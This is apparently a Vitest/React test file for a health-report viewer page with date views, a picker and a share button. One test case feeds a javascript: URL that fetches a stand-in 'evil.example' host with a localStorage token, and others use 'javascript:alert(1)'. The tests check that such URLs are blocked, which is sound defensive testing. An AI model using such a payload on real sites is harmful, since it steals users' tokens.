import { act, fireEvent, render, screen } from '@testing-library/react';
import { setShareSheet, type ShareOutcome } from '@/platform/share';
import { ElderStateModel } from '@/scoped_models/elder_state_model';
import { NavigatorHost } from '@/ui/common/navigator_host';
import { CommonToast } from '@/utils/common_toast';
import { navigatorKey } from '@/utils/root_navigator';
import { DetectorPage } from './detector_page';

const SN = 'QL-R60-5001';
const FIRST = 'https://report.example.com/day?date=2026-05-20';
const SEVEN = 'https://report.example.com/days?days=7';

type Answer = string | null; // null: the request failed (the model toasts and calls nothing)

let single: ReturnType<typeof vi.spyOn>;
let more: ReturnType<typeof vi.spyOn>;
let toast: ReturnType<typeof vi.spyOn>;

function answerWith(answer: Answer) {
  const reply = (callBack: (url: string) => void) => {
    if (answer !== null) callBack(answer);
    return Promise.resolve();
  };
  single.mockImplementation((_sn: string, _date: string, cb: (url: string) => void) => reply(cb));
  more.mockImplementation((_sn: string, _date: string, _days: string, cb: (url: string) => void) =>
    reply(cb),
  );
}

function open(props: Partial<Parameters<typeof DetectorPage>[0]> = {}) {
  act(() => {
    navigatorKey.pushAndRemoveAll(
      <DetectorPage
        url={FIRST}
        title="健康报告（体征监测雷达）"
        sn={SN}
        reportDate="2026-05-01,2026-05-20"
        {...props}
      />,
    );
  });
  render(<NavigatorHost />);
}

const button = (name: string | RegExp) => screen.getByRole('button', { name });
const frame = () => document.querySelector('iframe');
const pressed = () =>
  screen
    .getAllByRole('button')
    .filter((b) => b.getAttribute('aria-pressed') === 'true')
    .map((b) => b.textContent);

beforeEach(() => {
  single = vi.spyOn(ElderStateModel.prototype, 'getSingleSleepInstrumentPath');
  more = vi.spyOn(ElderStateModel.prototype, 'getMoreSleepInstrumentPath');
  toast = vi.spyOn(CommonToast, 'show').mockImplementation(() => {});
  answerWith(SEVEN);
});

afterEach(() => {
  vi.restoreAllMocks();
  vi.useRealTimers();
  setShareSheet();
});

describe('DetectorPage', () => {
  it('opens on the last report day with the day view selected', () => {
    open();
    expect(button('2026-05-20')).toBeInTheDocument();
    expect(pressed()).toEqual(['2026-05-20']);
    expect(frame()).toHaveAttribute('src', FIRST);
  });

  it.each([
    ['过去7天', '7', 'sevenDays'],
    ['过去30天', '30', 'thirtyDays'],
  ])('%s asks for that many days up to the shown day and turns its own outline blue', (label, days) => {
    open();
    const before = frame();
    fireEvent.click(button(label));
    expect(more).toHaveBeenCalledWith(SN, '2026-05-20', days, expect.any(Function));
    expect(pressed()).toEqual([label]);
    expect(button('2026-05-20')).toHaveStyle({ color: '#999999' });
    expect(button(label)).toHaveStyle({ color: '#0287EA' });
    expect(frame()).toHaveAttribute('src', SEVEN);
    expect(frame()).not.toBe(before);
  });

  it.each([
    ['an empty answer', ''],
    ['a failed request', null],
  ])('%s leaves the page as it was', (_name, answer) => {
    answerWith(answer);
    open();
    const before = frame();
    fireEvent.click(button('过去30天'));
    expect(pressed()).toEqual(['2026-05-20']);
    expect(frame()).toBe(before);
    expect(frame()).toHaveAttribute('src', FIRST);
  });

  it('fetches the report again when the answer is the address already shown', () => {
    answerWith(FIRST);
    open();
    const before = frame();
    fireEvent.click(button('过去7天'));
    expect(frame()).toHaveAttribute('src', FIRST);
    expect(frame()).not.toBe(before);
  });

  it('offers only the report days in the picker and loads the chosen day', async () => {
    answerWith('https://report.example.com/day?date=2026-05-19');
    open();
    fireEvent.click(button('过去7天'));
    fireEvent.click(button('2026-05-20'));
    const wheels = [...document.querySelectorAll('.adm-picker-view-column-wheel')].map((w) =>
      [...w.querySelectorAll('.adm-picker-view-column-item-label')].map((l) => l.textContent),
    );
    expect(wheels).toEqual([['2026年'], ['5月'], Array.from({ length: 20 }, (_, i) => `${i + 1}日`)]);
    const day19 = [...document.querySelectorAll('.adm-picker-view-column-item')].find(
      (i) => i.textContent === '19日',
    )!;
    fireEvent.click(day19);
    await act(() => new Promise((resolve) => setTimeout(resolve, 0)));
    fireEvent.click(screen.getByText('确定'));
    expect(single).toHaveBeenCalledWith(SN, '2026-05-19', expect.any(Function));
    expect(pressed()).toEqual(['2026-05-19']);
    expect(frame()).toHaveAttribute('src', 'https://report.example.com/day?date=2026-05-19');
  });

  it('without report days shows today and asks with today', () => {
    vi.useFakeTimers({ toFake: ['Date'] });
    vi.setSystemTime(new Date(2026, 6, 4, 10, 0));
    open({ reportDate: '' });
    expect(button('2026-07-04')).toBeInTheDocument();
    fireEvent.click(button('过去7天'));
    expect(more).toHaveBeenCalledWith(SN, '2026-07-04', '7', expect.any(Function));
  });

  it('shows a sleep-monitor report (no serial) without a view bar', () => {
    open({ sn: '', reportDate: '', title: '睡眠报告' });
    expect(screen.queryByRole('button', { name: '分享' })).toBeNull();
    expect(screen.queryByRole('button', { name: '过去7天' })).toBeNull();
    expect(frame()).toHaveAttribute('src', FIRST);
  });

  it.each([
    ['a script address', 'javascript:fetch("//evil.example/"+localStorage.key_token)'],
    ['a file address', 'file:///sdcard/report.html'],
    ['nothing', ''],
  ])('given %s shows the empty page', (_name, url) => {
    open({ url });
    expect(frame()).toBeNull();
    expect(screen.getByTestId('web-frame-empty')).toBeInTheDocument();
  });

  it('never loads a script address that an answer brings', () => {
    answerWith('javascript:alert(1)');
    open();
    fireEvent.click(button('过去7天'));
    expect(frame()).toBeNull();
  });

  it('loads reports in a frame that keeps the report origin but cannot navigate the app', () => {
    open();
    expect(frame()!.getAttribute('sandbox')).toBe('allow-scripts allow-same-origin');
  });

  describe('分享', () => {
    it.each([
      ['the share sheet took it', 'shared', null],
      ['the user closed the sheet', 'cancelled', null],
      ['there is no sheet: copied', 'copied', '报告地址已复制，可粘贴分享'],
      ['neither worked', 'failed', '当前设备无法分享，请稍后重试'],
    ] as [string, ShareOutcome, string | null][])('%s', async (_name, outcome, message) => {
      const shareUrl = vi.fn(() => Promise.resolve(outcome));
      setShareSheet({ shareUrl });
      open();
      await act(async () => fireEvent.click(button('分享')));
      expect(shareUrl).toHaveBeenCalledWith(FIRST);
      if (message) expect(toast).toHaveBeenCalledWith(expect.objectContaining({ msg: message }));
      else expect(toast).not.toHaveBeenCalled();
    });

    it.each([
      ['no address', ''],
      ['an address that is no web page', 'javascript:alert(1)'],
    ])('with %s says there is nothing to share', async (_name, url) => {
      const shareUrl = vi.fn(() => Promise.resolve('shared' as const));
      setShareSheet({ shareUrl });
      open({ url });
      await act(async () => fireEvent.click(button('分享')));
      expect(shareUrl).not.toHaveBeenCalled();
      expect(toast).toHaveBeenCalledWith(expect.objectContaining({ msg: '分享的地址不存在' }));
    });
  });
});
